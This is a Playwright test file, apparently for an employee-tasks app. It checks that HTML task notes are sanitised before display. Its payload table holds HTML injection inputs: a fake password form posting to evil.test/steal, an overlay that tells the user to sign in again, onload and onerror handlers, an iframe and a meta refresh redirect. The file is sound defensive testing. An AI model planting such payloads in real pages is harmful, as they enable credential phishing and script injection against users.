/*
 * Answers the task list request with one task for each entry of a table of markup, opens the
 * notes, and checks that the page stands as it did before. The layout helper is read on both sides
 * of that step, so a change to the app bar, the page width or the element on top shows up as a
 * difference. Requests to the table's host are collected from before sign-in to the end. The order
 * of the table matters, because later steps pick notes by index.
 */
import type { Page, Request } from '@playwright/test';
import { control, expect, test, visiblePage } from './fixtures';
import { signInOnFirstStart, USERS } from './session';

/** Notes that try to run, restyle, cover, ask for a password, fetch or navigate. */
const PAYLOADS: readonly (readonly [name: string, html: string])[] = [
  ['a style sheet', '<style>ion-app, body { display: none !important } .profile-page { background: red }</style><p>style sheet</p>'],
  ['a style overlay', '<div style="position:fixed;inset:0;z-index:99999;background:#fff;font-size:40px">Your session ended: sign in again</div>'],
  ['a form', '<form action="https://evil.test/steal"><input type="password" name="p" placeholder="Password"><button type="submit">Sign in</button></form>'],
  ['a link', '<a href="https://evil.test/page" target="_self">open the page</a>'],
  ['a picture from elsewhere', '<img src="http://evil.test/track.gif" alt="tracker">'],
  ['an SVG', '<svg onload="window.__noteRan = \'svg\'"><circle r="5"/></svg>'],
  ['a frame', '<iframe src="https://evil.test/frame" onload="window.__noteRan = \'frame\'"></iframe>'],
  ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test/refresh">'],
  ['a handler', '<img src="x" onerror="window.__noteRan = \'img\'">'],
];

/** Where the app's frame stands: the app bar, the width of the page and what is on top at its middle. */
async function layoutOf(page: Page) {
  const bar = await visiblePage(page).getByTestId('app-app-bar').boundingBox();
  const frame = await page.evaluate(() => {
    // The point lies 40 pixels down, inside the 90 pixel high bar. A note laid over the page would
    // be the element found there, and barOnTop would turn false.
    const top = document.elementFromPoint(window.innerWidth / 2, 40);
    return {
      scrollWidth: document.documentElement.scrollWidth,
      appShown: getComputedStyle(document.querySelector('ion-app') ?? document.body).display !== 'none',
      barOnTop: top?.closest('[data-testid="app-app-bar"]') !== null,
    };
  });
  return { bar, ...frame };
}

test.use({ locale: 'en-US' });

test('a task note can neither run, restyle, cover, fetch nor navigate, and its link opens outside the app', async ({ page }) => {
  const outside: string[] = [];
  page.on('request', (request: Request) => {
    if (request.url().includes('evil.test')) outside.push(request.url());
  });
  await signInOnFirstStart(page, USERS.everything, 'English');
  const today = new Date().toISOString().slice(0, 10);
  // The answer has to be queued before the tile is pressed, since that press opens the page that
  // loads the tasks.
  await control('next', {
    path: 'Home/GetEmployeeTask',
    status: 200,
    body: PAYLOADS.map(([name, html]) => ({ Date: `${today}T00:00:00`, CategoryTaskName: name, Supject: name, Nots: html })),
  });
  await page.getByTestId('tile-emp_tasks').click();
  const tasks = visiblePage(page);
  await expect(tasks).toHaveAttribute('data-testid', 'tasks-page');
  const boxes = tasks.getByTestId('task-box');
  await expect(boxes).toHaveCount(PAYLOADS.length);
  // Once the page's entrance has settled, the frame as it must stay.
  await expect.poll(() => layoutOf(page)).toEqual({ bar: { x: 0, y: 0, width: 393, height: 90 }, scrollWidth: 393, appShown: true, barOnTop: true });
  const before = await layoutOf(page);

  for (let index = 0; index < PAYLOADS.length; index += 1) await boxes.nth(index).getByRole('button').first().click();
  const notes = tasks.getByTestId('task-notes-value');
  await expect(notes).toHaveCount(PAYLOADS.length);
  // Long enough for a refresh, a frame or a handler to have acted.
  await page.waitForTimeout(1000);

  // The one selector covers both elements and attributes, so a tag that survives without its
  // handler fails as well.
  await expect(notes.locator('style, form, input, button, iframe, svg, meta, img, [style], [class], [onerror], [onload]')).toHaveCount(0);
  // Index 1 is the overlay: its words must remain as plain text while its styling is gone.
  await expect(notes.nth(1)).toHaveText('Your session ended: sign in again');
  expect(await page.evaluate(() => (window as { __noteRan?: string }).__noteRan)).toBeUndefined();
  expect(await layoutOf(page)).toEqual(before);
  expect(outside).toEqual([]);

  const link = notes.nth(3).locator('a');
  await expect(link).toHaveAttribute('rel', 'noopener noreferrer');
  const app = page.url();
  // Waiting starts before the click, so a popup that opens at once is not missed.
  const popup = page.waitForEvent('popup');
  await link.click();
  const opened = await popup;
  expect(await opened.evaluate(() => window.opener)).toBeNull();
  expect(page.url()).toBe(app);
  await expect(tasks).toHaveAttribute('data-testid', 'tasks-page');
  // The listener belongs to the app's own page, so what the popup loads is not counted here.
  expect(outside).toEqual([]);
});
